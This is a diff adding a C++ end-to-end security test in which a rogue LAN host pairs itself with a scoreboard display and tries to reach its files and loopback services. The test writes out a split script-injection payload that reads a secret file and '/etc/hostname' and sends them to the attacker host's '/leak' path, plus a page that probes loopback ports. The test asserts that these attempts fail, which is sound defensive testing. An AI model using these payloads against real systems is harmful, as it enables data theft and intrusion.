@@ -1,0 +1,396 @@
+// A stranger on the LAN makes itself the partner of a real display with
+// two datagrams, a member search and a partner request, and then uses the
+// partner's commands. What it can reach that way is watched from outside:
+// an HTTP server on the stranger's host sees what the display's web cover
+// asks for, a service on the display host's loopback and own address sees
+// whether a page got to it, and the program folder shows what was saved.
+//
+// The stranger's sockets are made inside its host's network namespace by a
+// thread that enters it only while it makes them.
+#include "host_tap.h"
+#include "lan_host.h"
+
+#include "platform/text/cp932.h"
+
+#include <gtest/gtest.h>
+
+#include <QDir>
+#include <QFile>
+#include <QTemporaryDir>
+
+#include <arpa/inet.h>
+#include <netinet/in.h>
+#include <poll.h>
+#include <sys/socket.h>
+#include <unistd.h>
+
+#include <atomic>
+#include <chrono>
+#include <csignal>
+#include <filesystem>
+#include <fstream>
+#include <functional>
+#include <mutex>
+#include <string>
+#include <thread>
+#include <vector>
+
+namespace mirelo::testing {
+namespace {
+
+const char* const kProgram = "mirelo-arvo-scoreboard";
+constexpr int kServicePort = 7799;
+
+bool waitUntilRuns(qint64 pid)
+{
+    const auto until = Clock::now() + std::chrono::seconds(10);
+    while (!runsProgram(pid, kProgram) && Clock::now() < until)
+        std::this_thread::sleep_for(std::chrono::milliseconds(10));
+    return runsProgram(pid, kProgram);
+}
+
+int tcpListenerIn(const std::string& nsPath, int port)
+{
+    return socketInHost(nsPath, [port] {
+        int fd = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
+        const int on = 1;
+        ::setsockopt(fd, SOL_SOCKET, SO_REUSEADDR, &on, sizeof on);
+        sockaddr_in where{};
+        where.sin_family = AF_INET;
+        where.sin_port = htons(static_cast<uint16_t>(port));
+        where.sin_addr.s_addr = htonl(INADDR_ANY);
+        if (fd >= 0 && (::bind(fd, reinterpret_cast<sockaddr*>(&where), sizeof where) != 0 || ::listen(fd, 16) != 0)) {
+            ::close(fd);
+            fd = -1;
+        }
+        return fd;
+    });
+}
+
+// A small HTTP server on a listening socket: records the path of every
+// request and answers each with what reply() gives for it.
+class HttpRecorder {
+public:
+    using Reply = std::function<std::string(const std::string& path)>;
+    HttpRecorder(int listener, Reply reply) : fd_(listener), reply_(std::move(reply))
+    {
+        if (fd_ >= 0)
+            thread_ = std::thread([this] { serve(); });
+    }
+    ~HttpRecorder()
+    {
+        stop_ = true;
+        if (thread_.joinable())
+            thread_.join();
+        if (fd_ >= 0)
+            ::close(fd_);
+    }
+    bool ok() const { return fd_ >= 0; }
+    std::vector<std::string> paths() const
+    {
+        std::lock_guard<std::mutex> lock(mutex_);
+        return paths_;
+    }
+    bool waitFor(const std::string& path, int timeoutMs) const
+    {
+        const auto until = Clock::now() + std::chrono::milliseconds(timeoutMs);
+        while (Clock::now() < until) {
+            for (const std::string& p : paths())
+                if (p == path)
+                    return true;
+            std::this_thread::sleep_for(std::chrono::milliseconds(50));
+        }
+        return false;
+    }
+    bool waitForPrefix(const std::string& prefix, int timeoutMs) const
+    {
+        const auto until = Clock::now() + std::chrono::milliseconds(timeoutMs);
+        while (Clock::now() < until) {
+            for (const std::string& p : paths())
+                if (p.starts_with(prefix))
+                    return true;
+            std::this_thread::sleep_for(std::chrono::milliseconds(50));
+        }
+        return false;
+    }
+    std::string trace() const
+    {
+        std::string out;
+        for (const std::string& p : paths())
+            out += p + "\n";
+        return out;
+    }
+
+private:
+    void serve()
+    {
+        while (!stop_) {
+            pollfd p{fd_, POLLIN, 0};
+            if (::poll(&p, 1, 100) <= 0)
+                continue;
+            const int c = ::accept4(fd_, nullptr, nullptr, SOCK_CLOEXEC);
+            if (c < 0)
+                continue;
+            std::string request;
+            char buf[4096];
+            const auto until = Clock::now() + std::chrono::seconds(5);
+            while (request.find("\r\n\r\n") == std::string::npos && Clock::now() < until) {
+                pollfd q{c, POLLIN, 0};
+                if (::poll(&q, 1, 100) <= 0)
+                    continue;
+                const ssize_t n = ::recv(c, buf, sizeof buf, 0);
+                if (n <= 0)
+                    break;
+                request.append(buf, static_cast<std::size_t>(n));
+            }
+            const std::size_t start = request.find(' ');
+            const std::size_t end = start == std::string::npos ? start : request.find(' ', start + 1);
+            const std::string path = end == std::string::npos ? std::string("?") : request.substr(start + 1, end - start - 1);
+            {
+                std::lock_guard<std::mutex> lock(mutex_);
+                paths_.push_back(path);
+            }
+            const std::string answer = reply_(path);
+            (void)::send(c, answer.data(), answer.size(), MSG_NOSIGNAL);
+            ::close(c);
+        }
+    }
+    int fd_;
+    Reply reply_;
+    std::atomic<bool> stop_{false};
+    mutable std::mutex mutex_;
+    std::vector<std::string> paths_;
+    std::thread thread_;
+};
+
+std::string httpOk(const std::string& type, const std::string& body)
+{
+    return "HTTP/1.0 200 OK\r\nContent-Type: " + type + "\r\nContent-Length: " + std::to_string(body.size()) +
+           "\r\nConnection: close\r\n\r\n" + body;
+}
+
+// The stranger's UDP side: one socket to send from, and the ports the
+// display answers on (member answers, pairing, monitor texts).
+class Stranger {
+public:
+    explicit Stranger(const std::string& nsPath)
+    {
+        send_ = udpSocketIn(nsPath, 0);
+        answers_ = udpSocketIn(nsPath, 6718);
+        pairing_ = udpSocketIn(nsPath, 6719);
+        monitor_ = udpSocketIn(nsPath, 6712);
+    }
+    ~Stranger()
+    {
+        for (int fd : {send_, answers_, pairing_, monitor_})
+            if (fd >= 0)
+                ::close(fd);
+    }
+    bool ok() const { return send_ >= 0 && answers_ >= 0 && pairing_ >= 0 && monitor_ >= 0; }
+    void sendTo(const std::string& address, int port, const std::string& bytes) const
+    {
+        testing::sendTo(send_, addressOf(address, port), bytes);
+    }
+    void drain(int fd) const
+    {
+        char buf[2048];
+        while (::recv(fd, buf, sizeof buf, MSG_DONTWAIT) > 0) {
+        }
+    }
+    // Waits for a datagram text on a socket; the texts seen go to seen.
+    bool receive(int fd, const std::string& expected, int timeoutMs, std::vector<std::string>* seen = nullptr) const
+    {
+        char buf[2048];
+        const auto until = Clock::now() + std::chrono::milliseconds(timeoutMs);
+        while (Clock::now() < until) {
+            pollfd p{fd, POLLIN, 0};
+            if (::poll(&p, 1, 100) <= 0)
+                continue;
+            const ssize_t n = ::recv(fd, buf, sizeof buf, 0);
+            if (n <= 0)
+                continue;
+            const std::string text(buf, static_cast<std::size_t>(n));
+            if (seen)
+                seen->push_back(text);
+            if (text == expected)
+                return true;
+        }
+        return false;
+    }
+    // The member search, repeated until the display (past its start-up
+    // timer) answers; then the partner request and its accept.
+    bool becomePartner(const std::string& own, const std::string& display, int timeoutMs) const
+    {
+        const auto until = Clock::now() + std::chrono::milliseconds(timeoutMs);
+        bool found = false;
+        while (!found && Clock::now() < until) {
+            drain(answers_);
+            sendTo(display, 6722, own + ",pc2,Req,1");
+            found = receive(answers_, display + "," + own + ",pc1,Ans", 1000);
+        }
+        if (!found)
+            return false;
+        drain(pairing_);
+        sendTo(display, 6719, own + "," + display + ",pc2,Req-Partner,Req");
+        return receive(pairing_, display + "," + own + ",pc1,Req-Partner,Ans", 5000);
+    }
+    // The display asks its one member to be its partner again when its
+    // start-up timer ends: the stranger accepts.
+    void acceptPartnerRequests(const std::string& own, const std::string& display) const
+    {
+        char buf[2048];
+        ssize_t n;
+        while ((n = ::recv(pairing_, buf, sizeof buf, MSG_DONTWAIT)) > 0)
+            if (std::string(buf, static_cast<std::size_t>(n)) == display + "," + own + ",pc1,Req-Partner,Req")
+                sendTo(display, 6719, own + "," + display + ",pc2,Req-Partner,Ans");
+    }
+    // A batch of settings lines to the display's monitor port.
+    void sendBatch(const std::string& display, const std::vector<std::string>& lines) const
+    {
+        drain(monitor_);
+        sendTo(display, 6712, "$set$" + header());
+        for (const std::string& l : lines) {
+            sendTo(display, 6712, "$set$" + l);
+            std::this_thread::sleep_for(std::chrono::milliseconds(2)); // paced as the window paces
+        }
+        sendTo(display, 6712, "$end$");
+    }
+    static std::string header() { return "999:" + text::sj("＜番号付き表示設定ファイル２＞"); }
+    int monitor() const { return monitor_; }
+
+private:
+    int send_ = -1, answers_ = -1, pairing_ = -1, monitor_ = -1;
+};
+
+bool waitForFile(const std::filesystem::path& file, int timeoutMs)
+{
+    const auto until = Clock::now() + std::chrono::milliseconds(timeoutMs);
+    while (!std::filesystem::exists(file) && Clock::now() < until)
+        std::this_thread::sleep_for(std::chrono::milliseconds(50));
+    return std::filesystem::exists(file);
+}
+
+bool contains(const std::vector<std::string>& paths, const std::string& needle)
+{
+    for (const std::string& p : paths)
+        if (p.find(needle) != std::string::npos)
+            return true;
+    return false;
+}
+
+TEST(EndToEnd, AStrangerThatMadeItselfThePartnerReachesNoFileAndNoServiceOfTheDisplay)
+{
+    if (const std::string why = TestLan::unavailableReason(); !why.empty())
+        GTEST_SKIP() << why;
+    TestLan lan(2);
+    ASSERT_TRUE(lan.ok());
+    const std::string a = lan.address(1), b = lan.address(2);
+
+    // The program in a folder of its own, with a secret beside the folder.
+    QTemporaryDir scratch;
+    ASSERT_TRUE(scratch.isValid());
+    const std::filesystem::path root = scratch.path().toStdString();
+    const std::filesystem::path folder = root / "program";
+    std::filesystem::create_directories(folder);
+    std::filesystem::create_directories(root / "outside");
+    std::ofstream(root / "outside" / "secret.txt") << "OUTSIDE-SECRET";
+    ASSERT_TRUE(QFile::copy(TestLan::binary(kProgram), QString::fromStdString((folder / kProgram).string())));
+
+    // What the display host offers on its loopback and own address.
+    HttpRecorder service(tcpListenerIn(lan.namespacePath(1), kServicePort),
+                         [](const std::string&) { return httpOk("text/plain", "SERVICE-SECRET"); });
+    ASSERT_TRUE(service.ok());
+    // The stranger's web server: a page that tries the display's services
+    // and beacons back when it is done.
+    const std::string local = "http://127.0.0.1:" + std::to_string(kServicePort);
+    const std::string own = "http://" + a + ":" + std::to_string(kServicePort);
+    const std::string page = "<html><body><script>\n"
+                             "function b(w) { new Image().src = '/beacon?' + w; }\n"
+                             "var left = 3;\n"
+                             "function one(w) { b(w); if (--left == 0) b('done'); }\n"
+                             "function img(w, src) { var i = new Image(); i.onload = i.onerror = function () { one(w); };"
+                             " i.src = src; }\n"
+                             "img('loopback', '" + local + "/img');\n"
+                             "img('own', '" + own + "/own');\n"
+                             "fetch('" + local + "/fetch', {mode: 'no-cors'}).then(function () { one('fetch'); },"
+                             " function () { one('fetch'); });\n"
+                             "</script></body></html>";
+    HttpRecorder web(tcpListenerIn(lan.namespacePath(2), 80), [&](const std::string& path) {
+        if (path == "/page.html")
+            return httpOk("text/html", page);
+        return httpOk("text/plain", "");
+    });
+    ASSERT_TRUE(web.ok());
+    {
+        // The stranger's server answers the display's host.
+        const int c = socketInHost(lan.namespacePath(1), [] { return ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0); });
+        const sockaddr_in to = addressOf(b, 80);
+        ASSERT_EQ(::connect(c, reinterpret_cast<const sockaddr*>(&to), sizeof to), 0) << b;
+        const std::string get = "GET /check HTTP/1.0\r\n\r\n";
+        (void)::send(c, get.data(), get.size(), MSG_NOSIGNAL);
+        EXPECT_TRUE(web.waitFor("/check", 10000)) << web.trace();
+        ::close(c);
+    }
+
+    // The test's own engine settings reach no host at all; the display's
+    // engine may reach the two hosts of the test LAN and its loopback, and
+    // still looks no name up.
+    QProcessEnvironment engine;
+    engine.insert(QStringLiteral("QTWEBENGINE_CHROMIUM_FLAGS"),
+                  QString::fromStdString("--host-resolver-rules=\"MAP * ~NOTFOUND, EXCLUDE 127.0.0.1, EXCLUDE localhost, "
+                                         "EXCLUDE " + a + ", EXCLUDE " + b + "\""));
+    QProcess* display = lan.start(1, QString::fromStdString((folder / kProgram).string()), engine);
+    ASSERT_TRUE(waitUntilRuns(display->processId())) << display->readAll().toStdString();
+    Stranger stranger(lan.namespacePath(2));
+    ASSERT_TRUE(stranger.ok());
+    ASSERT_TRUE(stranger.becomePartner(b, a, 30000));
+
+    // Script into the function key texts, and the settings saved as a page
+    // of the program folder: the save is refused as a missing file.
+    // Saving is refused until the display's start-up timer has settled its
+    // program folder: a save that lands tells that the commands now work.
+    bool settled = false;
+    for (const auto until = Clock::now() + std::chrono::seconds(40); !settled && Clock::now() < until;) {
+        stranger.acceptPartnerRequests(b, a);
+        stranger.sendBatch(a, {"615:first.dp9:x"});
+        settled = waitForFile(folder / "first.dp9", 1000);
+    }
+    ASSERT_TRUE(settled);
+    // The page reads two files and goes to the stranger with them (a local
+    // page may open a page of the network). A value holds at most 99 bytes
+    // and no colon: the script runs on over three function keys, the
+    // lines between them commented out, and makes the scheme's colon itself.
+    stranger.sendBatch(a, {"803:false:x",
+                           "040:<script>function r(p){x=new XMLHttpRequest;x.open('GET',p,0);x.send();"
+                           "return x.responseText}/*:x",
+                           "041:*/u='http'+String.fromCharCode(58)+'//" + b + "/leak?';/*:x",
+                           "042:*/location=u+escape(r('../outside/secret.txt')+r('/etc/hostname'))</script>:x",
+                           "615:x.html:x"});
+    std::vector<std::string> replies;
+    EXPECT_TRUE(stranger.receive(stranger.monitor(), "$set$" + text::sj("603:指定されたファイルが無い:ビットマップ背景読み込み時のエラー"),
+                                 20000, &replies));
+    // A settings file is saved as before.
+    stranger.sendBatch(a, {"615:saved.dp9:x"});
+    ASSERT_TRUE(waitForFile(folder / "saved.dp9", 20000));
+    EXPECT_FALSE(std::filesystem::exists(folder / "x.html"));
+
+    // The page that was to be shown, then a page of the stranger's.
+    stranger.sendBatch(a, {"404:x.html:x", "405:true:x"});
+    EXPECT_FALSE(web.waitForPrefix("/leak", 10000)) << web.trace();
+    stranger.sendBatch(a, {"405:false:x", "404:*" + b + "/page.html:x", "405:true:x"});
+    ASSERT_TRUE(web.waitFor("/beacon?done", 60000)) << web.trace();
+    // Nor may the stranger name the display's loopback itself.
+    stranger.sendBatch(a, {"618:*127.0.0.1/:x"});
+    EXPECT_TRUE(stranger.receive(stranger.monitor(), "$set$" + text::sj("603:指定されたファイルが無い:ビットマップ背景読み込み時のエラー"),
+                                 20000));
+
+    EXPECT_FALSE(contains(web.paths(), "/leak")) << web.trace();
+    EXPECT_TRUE(service.paths().empty()) << service.trace();
+
+    ::kill(static_cast<pid_t>(display->processId()), SIGTERM);
+    ASSERT_TRUE(display->waitForFinished(15000));
+    EXPECT_EQ(display->exitCode(), 0) << display->readAll().toStdString();
+}
+
+} // namespace
+} // namespace mirelo::testing
